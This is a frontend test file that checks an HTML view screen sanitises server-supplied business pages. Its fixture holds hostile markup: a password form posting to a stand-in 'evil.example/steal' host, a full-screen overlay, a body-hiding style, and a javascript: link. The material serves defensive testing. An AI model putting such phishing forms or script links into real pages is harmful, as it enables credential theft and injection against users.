import { fireEvent, render, screen } from '@testing-library/react';
import { BusinessPageModel } from '@/features/splash/domain/models/business_pages_model';
import { setUrlLauncher } from '@/platform/url_launcher';
import { FakeUrlLauncher } from '@/test/platform/url_launcher_fake';
import { setUpTestApp } from '@/test/test_app';
import { HtmlViewScreen } from './html_view_screen';

const hostilePage = `
  <h2>Условия</h2>
  <p style="position:fixed;inset:0;z-index:99999;background:#fff">Оплата при получении.</p>
  <form action="https://evil.example/steal" method="post">
    <label>Пароль <input type="password" name="password"></label>
    <textarea name="note"></textarea><select><option>1</option></select>
    <button type="submit">Войти</button>
  </form>
  <style>body { display: none }</style>
  <div class="ion-page">обёртка</div>
  <a href="https://market-plus.example/rules" target="_self">Правила</a>
  <a href="javascript:alert(1)">Скрипт</a>
  <a href="tel:+74951234567"><b>Позвонить</b></a>`;

let launcher: FakeUrlLauncher;

beforeEach(async () => {
  await setUpTestApp();
  launcher = new FakeUrlLauncher();
  setUrlLauncher(launcher);
  render(<HtmlViewScreen page={BusinessPageModel.fromJson({ id: 1, title: 'Условия', description: hostilePage })} />);
});
afterAll(() => setUrlLauncher(new FakeUrlLauncher()));

const body = () => document.querySelector('.html-view-screen__body') as HTMLElement;

describe('a business page from the server', () => {
  it('keeps its text but no form, input, button, style or class', () => {
    expect(body()).toHaveTextContent('Оплата при получении.');
    expect(body().querySelector('form, input, textarea, select, button, label, style')).toBeNull();
    expect(body().querySelector('[style], [class], [action]')).toBeNull();
  });

  it('opens links outside the app through the launcher, and never navigates the app', () => {
    const links = () => Array.from(body().querySelectorAll('a'));
    expect(links().every((a) => a.target === '_blank' && a.rel === 'noopener noreferrer')).toBe(true);
    for (const name of ['Правила', 'Скрипт', 'Позвонить']) {
      const notCancelled = fireEvent.click(screen.getByText(name));
      expect(notCancelled).toBe(false);
    }
    expect(launcher.launched).toEqual(['https://market-plus.example/rules', 'tel:+74951234567']);
  });
});
